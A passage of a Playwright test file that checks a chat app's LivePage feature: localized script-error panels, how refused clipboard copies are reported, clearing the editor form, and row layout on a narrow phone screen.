  expect((await onTop(entries)).every(Boolean)).toBe(true);
});

/** For each element, whether the point at its middle hits it (or something inside it). */
function onTop(items: Locator): Promise<boolean[]> {
  return items.evaluateAll((els) =>
    els.map((el) => {
      const r = el.getBoundingClientRect();
      const hit = document.elementFromPoint(r.x + r.width / 2, r.y + r.height / 2);
      return hit !== null && el.contains(hit);
    }),
  );
}

test("a page's script errors are listed in the user's language; a copy that the clipboard refuses says so", async ({ page, context, fakeProviders }) => {
  await context.grantPermissions(['clipboard-read', 'clipboard-write']);
  await ready(page);
  const THROWS = '<html><body><p id="ran">ran</p><script>setTimeout(function () { throw new Error("page boom"); }, 0);</script></body></html>';
  await callHook(page, 'seedLivePages', [{ id: 'p2', name: 'Thrower', slug: 'thrower', icon: '💥', html_code: THROWS, data_demo: '{}' }]);
  await seedChat(page, fakeProviders, 'lp-err', 'Look:\n<LivePage slug="thrower">{}</LivePage>');
  await page.getByTestId('livepage_card').click();
  await expect(page.frameLocator('[data-testid="livepage_frame"]').locator('#ran')).toHaveText('ran');

  const dot = page.getByTestId('livepage_error_dot');
  await expect(dot).toHaveAccessibleName('JS Errors');
  // The dot sits at the card's bottom edge, and the card takes the height the page reports whenever the report
  // comes: a click aimed at where the dot was can land on the page instead. The press goes to the dot itself,
  // once a tap at the dot's middle, wherever the card stands now, would reach it (not the page's frame above it).
  await expect.poll(() => onTop(dot)).toEqual([true]);
  await dot.dispatchEvent('click');
  const panel = page.getByTestId('livepage_error_panel');
  await expect(panel).toContainText('JS Errors');
  await expect(page.getByTestId('livepage_error_line').first()).toContainText('page boom');
  await expect(page.getByTestId('livepage_errors_copy')).toHaveText('Copy');
  await expect(page.getByTestId('livepage_errors_clear')).toHaveText('Clear');

  await page.getByTestId('livepage_errors_copy').click();
  await expect(page.getByTestId('toast_success').last()).toHaveText('Copied');
  expect(await page.evaluate(() => navigator.clipboard.readText())).toContain('page boom');

  // A clipboard that refuses the text: the copy reports the failure, not a success.
  await page.evaluate(() => {
    navigator.clipboard.writeText = () => Promise.reject(new DOMException('Write permission denied.', 'NotAllowedError'));
    document.execCommand = () => false;
  });
  await page.getByTestId('livepage_errors_copy').click();
  await expect(page.getByTestId('toast_error').getByTestId('toast_message')).toContainText('Copy failed: ');

  await callHook(page, 'setLocale', 'zh');
  await expect(panel).toContainText('JS 错误');
  await expect(page.getByTestId('livepage_errors_clear')).toHaveText('清空');
  await page.getByTestId('livepage_errors_clear').click();
  await expect(panel).toHaveCount(0);
  await expect(dot).toHaveCount(0);
});

test("the editor's two copies, the generation prompt and the page's tag: a copy the clipboard refuses says why and never that it was copied; \"Clear all\" empties the form and keeps the description", async ({ page, context }) => {
  await context.grantPermissions(['clipboard-read', 'clipboard-write']);
  await ready(page);
  const panel = await openLivePageList(page);
  await panel.getByTestId('livepage_create_first').click();
  await expect(panel.getByTestId('livepage_editor_title')).toHaveText('Create LivePage');
  await panel.getByTestId('livepage_ai_description').locator('textarea').fill('A weather card');

  // A clipboard that refuses every write.
  await page.evaluate(() => {
    const w = window as unknown as { keptWriteText: typeof navigator.clipboard.writeText };
    w.keptWriteText = navigator.clipboard.writeText.bind(navigator.clipboard);
    navigator.clipboard.writeText = () => Promise.reject(new DOMException('Write permission denied.', 'NotAllowedError'));
    document.execCommand = () => false;
  });
  await panel.getByTestId('livepage_ai_copy_prompt').click();
  await closeErrorToast(page, /^Copy failed: .*refused/);
  await panel.getByTestId('livepage_tab_manual').click();
  await panel.getByTestId('livepage_form_slug').fill('weather');
  await panel.getByTestId('livepage_form_dataDemo').locator('textarea').fill('{"city":"Paris"}');
  await panel.getByTestId('livepage_copy_tag').click();
  await closeErrorToast(page, /^Copy failed: .*refused/);
  await expect(page.getByTestId('toast_success')).toHaveCount(0);

  await page.evaluate(() => {
    navigator.clipboard.writeText = (window as unknown as { keptWriteText: typeof navigator.clipboard.writeText }).keptWriteText;
  });
  await panel.getByTestId('livepage_copy_tag').click();
  await expect(page.getByTestId('toast_success').last()).toHaveText('Copy to clipboard success');
  expect(await page.evaluate(() => navigator.clipboard.readText())).toBe('<LivePage slug="weather">\n{"city":"Paris"}\n</LivePage>');
  await panel.getByTestId('livepage_tab_ai').click();
  await panel.getByTestId('livepage_ai_copy_prompt').click();
  await expect(page.getByTestId('toast_success').last()).toHaveText('Copied default prompt to clipboard');
  expect(await page.evaluate(() => navigator.clipboard.readText())).toMatch(/^System:\n[\s\S]+\n\nUser:\nA weather card$/);

  // "Clear all" empties the form's texts and switches the icon back on, without asking; the AI description stays.
  await panel.getByTestId('livepage_tab_manual').click();
  await panel.getByTestId('livepage_form_name').fill('Weather');
  await panel.getByTestId('livepage_form_show_icon').uncheck();
  await panel.getByTestId('livepage_clear').click();
  for (const f of ['name', 'slug']) await expect(panel.getByTestId(`livepage_form_${f}`)).toHaveValue('');
  await expect(panel.getByTestId('livepage_form_dataDemo').locator('textarea')).toHaveValue('');
  await expect(panel.getByTestId('livepage_form_show_icon')).toBeChecked();
  await panel.getByTestId('livepage_tab_ai').click();
  await expect(panel.getByTestId('livepage_ai_description').locator('textarea')).toHaveValue('A weather card');
});

test('on a 360 px phone a LivePage with a very long name, icon and slug keeps a row of two lines of name, cut with an ellipsis, inside the screen', async ({ page }) => {
  await page.setViewportSize({ width: 360, height: 740 });
  await ready(page);
  await callHook(page, 'seedLivePages', [
    { id: 'p1', name: 'N'.repeat(5000), slug: 'long', icon: '🎲'.repeat(300), html_code: '<p>x</p>' },
    { id: 'p2', name: 'Tide tables for the harbour '.repeat(40), slug: 's'.repeat(300), icon: '🌊', html_code: '<p>x</p>' },
    { id: 'p3', name: 'Dice', slug: 'dice', icon: '🎲', html_code: '<p>x</p>' },
  ]);
  const panel = await openLivePageList(page);
  const rows = panel.getByTestId('livepage_row');
  await expect(rows).toHaveCount(3);
  expect(await rowFaults(page, '[data-testid="livepage_row"]')).toEqual([]);
  const heights = await rows.evaluateAll((els) => els.map((el) => el.getBoundingClientRect().height));
  // A long row is no taller than the short one by more than its second line of name.
  const short = Math.min(...heights);
  for (const h of heights) expect(h).toBeLessThanOrEqual(short + 30);
  await expect(panel.locator('[data-slug="long"]').getByTestId('livepage_row_name')).toHaveCSS('-webkit-line-clamp', '2');
});
